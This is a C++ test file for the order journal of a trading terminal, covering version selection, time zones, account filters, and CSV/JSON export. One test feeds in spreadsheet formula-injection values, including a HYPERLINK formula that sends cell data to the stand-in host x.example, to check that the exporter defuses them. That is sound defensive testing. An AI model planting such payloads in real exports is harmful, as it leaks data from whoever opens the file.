// The trade journal over a real order log written by the logger thread.

#include <sqlite3.h>
#include <sys/stat.h>

#include <fstream>

#include <gtest/gtest.h>

#include "core/json.h"
#include "tests/support/subprocess.h"
#include "tests/support/temp_dir.h"
#include "tui/journal.h"
#include "tui/order_logger.h"

#ifndef TAVRIK_TUI_BINARY
#error "the tests need the path of the built tavrik-tui"
#endif

namespace tavrik::tui {
namespace {

// Builds a limit buy of 10 AAPL whose chain id equals its order id. A FILLED status also sets the
// filled quantity and an average price, while other statuses leave the average absent, so tests
// can tell a fill from an order still at work.
Order order(const std::string& id, int64_t version, const std::string& status, const std::string& issued) {
    Order o;
    o.orderId = id;
    o.orderChainId = id;
    o.version = version;
    o.instrument = "AAPL";
    o.side = "BUY";
    o.type = "LIMIT";
    o.status = status;
    o.quantity = 10;
    o.filledQuantity = status == "FILLED" ? 10.0 : 0.0;
    o.limitPrice = 187.25;
    if (status == "FILLED") o.averagePrice = 187.2;
    o.issueTime = issued;
    o.transactionTime = issued;
    return o;
}

class Journal : public ::testing::Test {
protected:
    // Times are printed in the screen's zone: New York here, as a trader there.
    void SetUp() override { setenv("TZ", "America/New_York", 1); }
    void TearDown() override { unsetenv("TZ"); }

    // Runs the real logger on the test's own thread, so the events are in the database when this
    // returns. Later calls add to the same log.
    void log(std::vector<LogEvent> events) {
        auto [sender, receiver] = make_channel<LogEvent>();
        for (auto& event : events) sender.send(std::move(event));
        { auto gone = std::move(sender); }
        ASSERT_TRUE(logger_thread(db, std::move(receiver)).ok());
    }
    // The account given here belongs to the whole batch. An order may also carry an account of its
    // own, which one of the tests relies on.
    static LogEvent orders(std::string account, std::vector<Order> list) {
        return LogEvent{LogEvent::Orders{std::move(account), std::move(list)}};
    }
    // Reduces the journal to "id status" in the order read, which is enough to check selection,
    // version and sorting at once. A dash stands for an absent value.
    std::vector<std::string> ids(const JournalOptions& options) {
        auto entries = read_journal(db, options);
        // The streamed text is evaluated when the check fails, so the error is not asked of a good
        // result.
        EXPECT_TRUE(entries.ok()) << entries.error().text();
        std::vector<std::string> out;
        if (entries.ok())
            for (const auto& e : *entries) out.push_back(e.order_id.value_or("-") + " " + e.status.value_or("-"));
        return out;
    }

    // Must come before the path below, which is computed from it. The database file itself does
    // not exist until something is logged, which the missing-log test uses.
    testing::TempDir dir;
    std::filesystem::path db = dir / "orders.db";
};

TEST_F(Journal, NewestVersionOfEachOrderOldestFirst) {
    Order later = order("2", 1, "WORKING", "2024-05-01T15:00:00Z");
    // Order 1 is logged as version 1, then 3, then 2. The highest version has to win, not the row
    // written last, and the status FILLED shows that it did.
    log({orders("A1", {order("1", 1, "PENDING", "2024-05-01T13:45:07Z"), later}),
         orders("A1", {order("1", 3, "FILLED", "2024-05-01T13:45:07Z")}),
         orders("A1", {order("1", 2, "WORKING", "2024-05-01T13:45:07Z")})});  // an older version, logged late
    EXPECT_EQ(ids({}), (std::vector<std::string>{"1 FILLED", "2 WORKING"}));

    auto entries = read_journal(db, {});
    ASSERT_TRUE(entries.ok());
    // The rest of the row must belong to the same version as the status: the filled quantity of 10
    // and the average price were set on version 3 alone.
    const JournalEntry& e = (*entries)[0];
    EXPECT_EQ(e.account, "A1");
    EXPECT_EQ(e.symbol, "AAPL");
    EXPECT_EQ(e.quantity, 10.0);
    EXPECT_EQ(e.filled_quantity, 10.0);
    EXPECT_EQ(e.average_price, 187.2);
    // New York time with its offset: summer -04:00.
    EXPECT_EQ(e.issue_time, "2024-05-01T09:45:07-04:00");
}

TEST_F(Journal, DaysAreNewYorkDaysAndAccountsFilter) {
    // 14:00 UTC is 09:00 on 16 January in New York, so this order lies outside the day that the
    // first three probe.
    Order own = order("4", 1, "WORKING", "2024-01-16T14:00:00Z");
    own.account = "A2";  // logged under the current account (""): its own account counts
    log({orders("A1", {order("1", 1, "WORKING", "2024-01-15T04:59:59Z")}),  // 14 Jan, 23:59:59 in New York
         orders("A1", {order("2", 1, "WORKING", "2024-01-15T05:00:00Z")}),  // 15 Jan, midnight
         orders("A1", {order("3", 1, "WORKING", "2024-01-16T04:59:59Z")}),  // 15 Jan, last second
         orders("", {own})});
    const auto day = [](const char* text) { return parse_journal_date(text); };
    // Both bounds are inclusive. In winter New York is five hours behind, so 15 January runs from
    // 05:00:00 UTC to 04:59:59 UTC on the next day; orders 2 and 3 sit on those two edges.
    EXPECT_EQ(ids({day("2024-01-15"), day("2024-01-15"), {}, {}}), (std::vector<std::string>{"2 WORKING", "3 WORKING"}));
    // A missing start leaves the range open towards the past, and the next check does the same for
    // a missing end.
    EXPECT_EQ(ids({{}, day("2024-01-14"), {}, {}}), (std::vector<std::string>{"1 WORKING"}));
    EXPECT_EQ(ids({day("2024-01-16"), {}, {}, {}}), (std::vector<std::string>{"4 WORKING"}));
    EXPECT_EQ(ids({{}, {}, "A2", {}}), (std::vector<std::string>{"4 WORKING"}));
    // An account with no orders gives an empty journal, not an error.
    EXPECT_EQ(ids({{}, {}, "A9", {}}), (std::vector<std::string>{}));

    auto entries = read_journal(db, {day("2024-01-15"), day("2024-01-15"), {}, {}});
    ASSERT_TRUE(entries.ok());
    EXPECT_EQ((*entries)[0].issue_time, "2024-01-15T00:00:00-05:00");  // winter: -05:00
}

TEST_F(Journal, OneIdInTwoAccountsIsTwoOrders) {
    // IBKR numbers orders per login: a paper and a live account each have an order 1.
    Order paper = order("1", 1, "FILLED", "2024-05-01T13:00:00Z");
    // Without versions neither row outranks the other, so the two survive just because the account
    // is part of what identifies an order.
    paper.version.reset();
    Order live = order("1", 1, "WORKING", "2024-05-01T14:00:00Z");
    live.version.reset();
    log({orders("DU111", {paper}), orders("U222", {live})});
    auto entries = read_journal(db, {});
    ASSERT_TRUE(entries.ok());
    ASSERT_EQ(entries->size(), 2u);
    // The paper order comes first because it was issued an hour earlier.
    EXPECT_EQ((*entries)[0].account, "DU111");
    EXPECT_EQ((*entries)[0].status, "FILLED");
    EXPECT_EQ((*entries)[1].account, "U222");
    EXPECT_EQ((*entries)[1].status, "WORKING");
}

TEST_F(Journal, DatesMustBeRealDays) {
    EXPECT_TRUE(parse_journal_date("2024-02-29"));
    // These fail for different reasons: no leap day in 2023, no month 13, missing zeros, missing
    // dashes, trailing text, nothing at all, and a word.
    for (const char* bad : {"2023-02-29", "2024-13-01", "2024-1-5", "20240105", "2024-01-05x", "", "yesterday"}) {
        EXPECT_FALSE(parse_journal_date(bad)) << bad;
    }
}

TEST_F(Journal, CsvQuotesWhatNeedsItAndJsonKeepsAbsentAsNull) {
    JournalEntry e;
    e.account = "A,1";
    e.order_id = "say \"hi\"";
    e.symbol = "AAPL";
    e.quantity = 2.5;
    e.issue_time = "2024-05-01T09:45:07-04:00";
    EXPECT_EQ(format_journal({e}, JournalFormat::Csv),
              "account,order_id,order_chain_id,symbol,side,type,quantity,filled_quantity,limit_price,stop_price,"
              "average_price,status,issue_time,transaction_time\n"
              "\"A,1\",\"say \"\"hi\"\"\",,AAPL,,,2.5,,,,,,2024-05-01T09:45:07-04:00,\n");
    const Json json = Json::parse(format_journal({e}, JournalFormat::Json));
    ASSERT_EQ(json.size(), 1u);
    EXPECT_EQ(json[0]["account"], "A,1");
    EXPECT_EQ(json[0]["quantity"], 2.5);
    EXPECT_TRUE(json[0]["side"].is_null());
    EXPECT_EQ(json[0]["issueTime"], "2024-05-01T09:45:07-04:00");
    EXPECT_EQ(format_journal({}, JournalFormat::Json), "[]\n");
}

// The cells of a CSV text as a spreadsheet splits them (RFC 4180: quoted
// cells, doubled quotes, commas and line breaks inside quotes).
std::vector<std::vector<std::string>> spreadsheet_cells(const std::string& csv) {
    std::vector<std::vector<std::string>> rows(1);
    std::string cell;
    bool quoted = false;
    for (size_t i = 0; i < csv.size(); ++i) {
        const char c = csv[i];
        if (quoted) {
            if (c == '"' && i + 1 < csv.size() && csv[i + 1] == '"') cell += csv[++i];
            else if (c == '"') quoted = false;
            else cell += c;
        } else if (c == '"') {
            quoted = true;
        } else if (c == ',') {
            rows.back().push_back(std::exchange(cell, {}));
        } else if (c == '\n') {
            rows.back().push_back(std::exchange(cell, {}));
            rows.emplace_back();
        } else {
            cell += c;
        }
    }
    if (rows.back().empty()) rows.pop_back();
    return rows;
}

// What a spreadsheet runs as a formula: a cell that begins with =, +, - or @
// and is not a number.
bool runs_as_formula(const std::string& cell) {
    if (cell.empty() || std::string_view("=+-@").find(cell.front()) == std::string_view::npos) return false;
    char* end = nullptr;
    std::strtod(cell.c_str(), &end);
    return end != cell.c_str() + cell.size();
}

TEST_F(Journal, NoTextCellRunsAsAFormulaAndFiguresStayFigures) {
    Order hostile = order("=1+2", 1, "WORKING", "2024-05-01T13:45:07Z");
    hostile.instrument = "=HYPERLINK(\"http://x.example/?\"&A1,\"AAPL\")";
    hostile.orderChainId = "@SUM(A1:A9)";
    hostile.side = "-SELL";
    hostile.type = "+LIMIT";
    hostile.status = "\t=cmd";
    hostile.limitPrice = -37.63;  // a figure below zero (a spread, oil in April 2020)
    hostile.quantity = -5;        // DXtrade's sell
    log({orders("-A1", {hostile})});

    auto entries = read_journal(db, {});
    ASSERT_TRUE(entries.ok()) << entries.error().text();
    const std::string csv = format_journal(*entries, JournalFormat::Csv);
    const auto rows = spreadsheet_cells(csv);
    ASSERT_EQ(rows.size(), 2u) << csv;
    const std::vector<std::string>& header = rows[0];
    ASSERT_EQ(rows[1].size(), header.size()) << csv;
    std::map<std::string, std::string> cell;
    for (size_t i = 0; i < header.size(); ++i) {
        EXPECT_FALSE(runs_as_formula(rows[1][i])) << header[i] << ": " << rows[1][i];
        cell[header[i]] = rows[1][i];
    }
    // Text keeps its words behind the one quote; a figure is still a figure.
    EXPECT_EQ(cell["symbol"], "'=HYPERLINK(\"http://x.example/?\"&A1,\"AAPL\")");
    EXPECT_EQ(cell["account"], "'-A1");
    EXPECT_EQ(cell["order_id"], "'=1+2");
    EXPECT_EQ(cell["order_chain_id"], "'@SUM(A1:A9)");
    EXPECT_EQ(cell["side"], "'-SELL");
    EXPECT_EQ(cell["type"], "'+LIMIT");
    EXPECT_EQ(cell["status"], "'\t=cmd");
    EXPECT_EQ(cell["limit_price"], "-37.63");
    EXPECT_EQ(cell["quantity"], "5");
    // JSON is not a spreadsheet: its texts stay as the broker sent them.
    const Json json = Json::parse(format_journal(*entries, JournalFormat::Json));
    EXPECT_EQ(json[0]["symbol"], hostile.instrument.value_or(""));
}

// Prices with the digits of the instrument (its limit prices lie on its
// tick), quantities positive on both back-ends, the stop price where the
// stored order carries one.
TEST_F(Journal, PricesHaveTheInstrumentsDigitsAndQuantitiesArePositive) {
    Order msft = order("1", 2, "FILLED", "2024-05-01T13:45:07Z");
    msft.instrument = "MSFT";
    msft.side = "SELL";
    msft.quantity = -10;  // DXtrade writes a sell below zero
    msft.filledQuantity = -10;
    msft.limitPrice = 511.15;
    msft.averagePrice = 511.1499999999999;
    Order eur = order("2", 1, "WORKING", "2024-05-01T13:46:00Z");
    eur.instrument = "EUR/USD";
    eur.limitPrice = 1.08455;
    Order eur_fill = order("3", 1, "FILLED", "2024-05-01T13:47:00Z");
    eur_fill.instrument = "EUR/USD";
    eur_fill.type = "MARKET";
    eur_fill.limitPrice.reset();
    eur_fill.averagePrice = 1.0846000000000002;
    Order ibkr_sell = order("4", 1, "WORKING", "2024-05-01T13:48:00Z");
    ibkr_sell.version.reset();
    ibkr_sell.side = "SELL";
    ibkr_sell.quantity = 3;  // TWS: positive, the side says which way
    Order stop = order("5", 1, "WORKING", "2024-05-01T13:49:00Z");
    stop.type = "STOP";
    stop.limitPrice.reset();
    stop.stopPrice = 180.5;  // TWS's auxPrice: not part of the stored layout
    log({orders("A1", {msft, eur, eur_fill, ibkr_sell, stop})});

    auto entries = read_journal(db, {});
    ASSERT_TRUE(entries.ok()) << entries.error().text();
    const auto rows = spreadsheet_cells(format_journal(*entries, JournalFormat::Csv));
    ASSERT_EQ(rows.size(), 6u);
    const auto column = [&](const char* name) {
        const auto at = std::find(rows[0].begin(), rows[0].end(), name) - rows[0].begin();
        std::vector<std::string> cells;
        for (size_t r = 1; r < rows.size(); ++r) cells.push_back(rows[r][size_t(at)]);
        return cells;
    };
    EXPECT_EQ(column("average_price"), (std::vector<std::string>{"511.15", "", "1.08460", "", ""}));
    EXPECT_EQ(column("limit_price"), (std::vector<std::string>{"511.15", "1.08455", "", "187.25", ""}));
    EXPECT_EQ(column("quantity"), (std::vector<std::string>{"10", "10", "10", "3", "10"}));
    EXPECT_EQ(column("filled_quantity"), (std::vector<std::string>{"10", "0", "10", "0", "0"}));
    EXPECT_EQ(column("side"), (std::vector<std::string>{"SELL", "BUY", "BUY", "SELL", "BUY"}));
    // The order log's JSON layout has no stop price: the column stays empty
    // rather than guessed.
    EXPECT_EQ(column("stop_price"), (std::vector<std::string>{"", "", "", "", ""}));

    const Json json = Json::parse(format_journal(*entries, JournalFormat::Json));
    EXPECT_EQ(json[0]["averagePrice"].dump(), "511.15");
    EXPECT_EQ(json[0]["quantity"].dump(), "10.0");
    EXPECT_TRUE(json[4]["stopPrice"].is_null());
}

// --account takes what the screen shows (a DXtrade account's code) as well
// as the id the order log keeps.
TEST_F(Journal, AccountAsTheScreenNamesIt) {
    log({orders("default:DX1002", {order("1", 1, "WORKING", "2024-05-01T13:45:07Z")}),
         orders("default:DX1001", {order("2", 1, "WORKING", "2024-05-01T13:46:07Z")}),
         orders("DU111", {order("3", 1, "WORKING", "2024-05-01T13:47:07Z")})});
    const struct {
        const char* account;
        std::vector<std::string> ids;
    } cases[] = {
        {"DX1002", {"1 WORKING"}},
        {"default:DX1002", {"1 WORKING"}},
        {"DX100", {}},
        {"1002", {}},
        {"DU111", {"3 WORKING"}},
        {"default", {}},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.account);
        EXPECT_EQ(ids({{}, {}, c.account, {}}), c.ids);
    }
}

// IBKR's reports carry no version, and the order log writes again after a
// reconnect what it could not write before: an older report may be the
// last row. The broker's own order of events says which is the newest.
TEST_F(Journal, AnOlderIbkrReportWrittenLastDoesNotWin) {
    const auto report = [](const std::string& id, const std::string& status, double filled) {
        Order o = order(id, 0, status, "2024-05-01T13:45:07Z");  // one second: times cannot tell
        o.version.reset();
        o.filledQuantity = filled;
        return o;
    };
    log({orders("DU111", {report("7", "PENDING", 0), report("7", "WORKING", 0), report("7", "FILLED", 10)}),
         orders("DU111", {report("8", "WORKING", 0), report("8", "WORKING", 4)}),
         orders("DU111", {report("9", "WORKING", 0), report("9", "CANCELLED", 0)}),
         // After the reconnect: the backlog's older reports, written last.
         orders("DU111", {report("7", "WORKING", 0), report("8", "WORKING", 0), report("9", "PENDING", 0)})});
    auto entries = read_journal(db, {});
    ASSERT_TRUE(entries.ok()) << entries.error().text();
    std::vector<std::string> shown;
    for (const auto& e : *entries) shown.push_back(*e.order_id + " " + *e.status + " " + fmt::format("{}", *e.filled_quantity));
    EXPECT_EQ(shown, (std::vector<std::string>{"7 FILLED 10", "8 WORKING 4", "9 CANCELLED 0"}));
}

// Times read as on screen: in the screen's zone (TZ), with the offset.
TEST_F(Journal, TimesAreInTheScreensZone) {
    log({orders("A1", {order("1", 1, "WORKING", "2024-05-01T13:45:07Z")})});
    const struct {
        const char* tz;
        const char* shown;
    } cases[] = {
        {"America/New_York", "2024-05-01T09:45:07-04:00"},
        {"Europe/Berlin", "2024-05-01T15:45:07+02:00"},
        {"UTC", "2024-05-01T13:45:07+00:00"},
    };
    for (const auto& c : cases) {
        setenv("TZ", c.tz, 1);
        auto entries = read_journal(db, {});
        ASSERT_TRUE(entries.ok()) << entries.error().text();
        EXPECT_EQ((*entries)[0].issue_time, c.shown) << c.tz;
    }
}

// The terminal keeps writing while the journal reads: the journal neither
// waits for the writer's lock nor writes anything itself.
TEST_F(Journal, ReadsWhileTheLogIsBeingWritten) {
    log({orders("A1", {order("1", 1, "WORKING", "2024-05-01T13:45:07Z")})});
    sqlite3* writer = nullptr;
    ASSERT_EQ(sqlite3_open(db.c_str(), &writer), SQLITE_OK);
    // BEGIN IMMEDIATE takes SQLite's write lock at once, and the update stays uncommitted while
    // the journal reads.
    ASSERT_EQ(sqlite3_exec(writer, "BEGIN IMMEDIATE; UPDATE orders SET status = 'FILLED'", nullptr, nullptr, nullptr),
              SQLITE_OK);
    EXPECT_EQ(ids({}), (std::vector<std::string>{"1 WORKING"}));  // the committed state
    sqlite3_exec(writer, "COMMIT", nullptr, nullptr, nullptr);
    sqlite3_close(writer);

    ::chmod(db.c_str(), 0400);  // read-only to its owner: still readable
    EXPECT_EQ(ids({}), (std::vector<std::string>{"1 FILLED"}));
}

TEST_F(Journal, AMissingOrCorruptLogIsAClearError) {
    // Nothing has been logged yet, so the file is absent. Opening it with SQLite's defaults would
    // create an empty database, so the expected text names the missing log instead.
    auto missing = read_journal(db, {});
    ASSERT_FALSE(missing.ok());
    EXPECT_EQ(missing.error().text(), "No order log at " + db.string());

    // The temporary stream closes at the end of the statement, so the bytes are on disk before the
    // read. They lack the header of an SQLite file.
    std::ofstream(db) << std::string(4096, 'x');
    auto corrupt = read_journal(db, {});
    ASSERT_FALSE(corrupt.ok());
    EXPECT_EQ(corrupt.error().text(), "Cannot read the order log " + db.string() + ": file is not a database");

    // The bad file has to go first, so that SQLite creates a new, valid database. That one opens
    // well but has no orders table.
    std::filesystem::remove(db);
    sqlite3* other = nullptr;
    ASSERT_EQ(sqlite3_open(db.c_str(), &other), SQLITE_OK);
    sqlite3_exec(other, "CREATE TABLE notes (x)", nullptr, nullptr, nullptr);
    sqlite3_close(other);
    auto foreign = read_journal(db, {});
    ASSERT_FALSE(foreign.ok());
    EXPECT_EQ(foreign.error().text(), "Cannot read the order log " + db.string() + ": no such table: orders");
}

TEST_F(Journal, TheSubcommandPrintsTheLogBelowHome) {
    const std::filesystem::path home_db = dir / ".local/share/tavrik/orders.db";
    db = home_db;
    log({orders("A1", {order("1", 2, "FILLED", "2024-05-01T13:45:07Z")})});
    const std::map<std::string, std::string> env{{"HOME", dir.path().string()}, {"TZ", "America/New_York"}};

    const auto csv = testing::run_program({TAVRIK_TUI_BINARY, "journal", "--from", "2024-05-01", "--to", "2024-05-01"}, env);
    EXPECT_EQ(csv.status, 0) << csv.err;
    EXPECT_EQ(csv.out,
              "account,order_id,order_chain_id,symbol,side,type,quantity,filled_quantity,limit_price,stop_price,"
              "average_price,status,issue_time,transaction_time\n"
              "A1,1,1,AAPL,BUY,LIMIT,10,10,187.25,,187.20,FILLED,2024-05-01T09:45:07-04:00,2024-05-01T09:45:07-04:00\n");
    EXPECT_EQ(csv.err, "");

    const auto json = testing::run_program({TAVRIK_TUI_BINARY, "journal", "--format", "json", "--account", "A1"}, env);
    EXPECT_EQ(json.status, 0) << json.err;
    EXPECT_EQ(Json::parse(json.out)[0]["orderId"], "1");

    const auto bad_date = testing::run_program({TAVRIK_TUI_BINARY, "journal", "--from", "2024-02-30"}, env);
    EXPECT_EQ(bad_date.status, 2);
    EXPECT_NE(bad_date.err.find("YYYY-MM-DD"), std::string::npos) << bad_date.err;
    const auto bad_format = testing::run_program({TAVRIK_TUI_BINARY, "journal", "--format", "xml"}, env);
    EXPECT_EQ(bad_format.status, 2);

    std::filesystem::remove(home_db);
    const auto missing = testing::run_program({TAVRIK_TUI_BINARY, "journal"}, env);
    EXPECT_EQ(missing.status, 1);
    EXPECT_EQ(missing.err, "Journal error: No order log at " + home_db.string() + "\n");
    EXPECT_EQ(missing.out, "");
}

}  // namespace
}  // namespace tavrik::tui
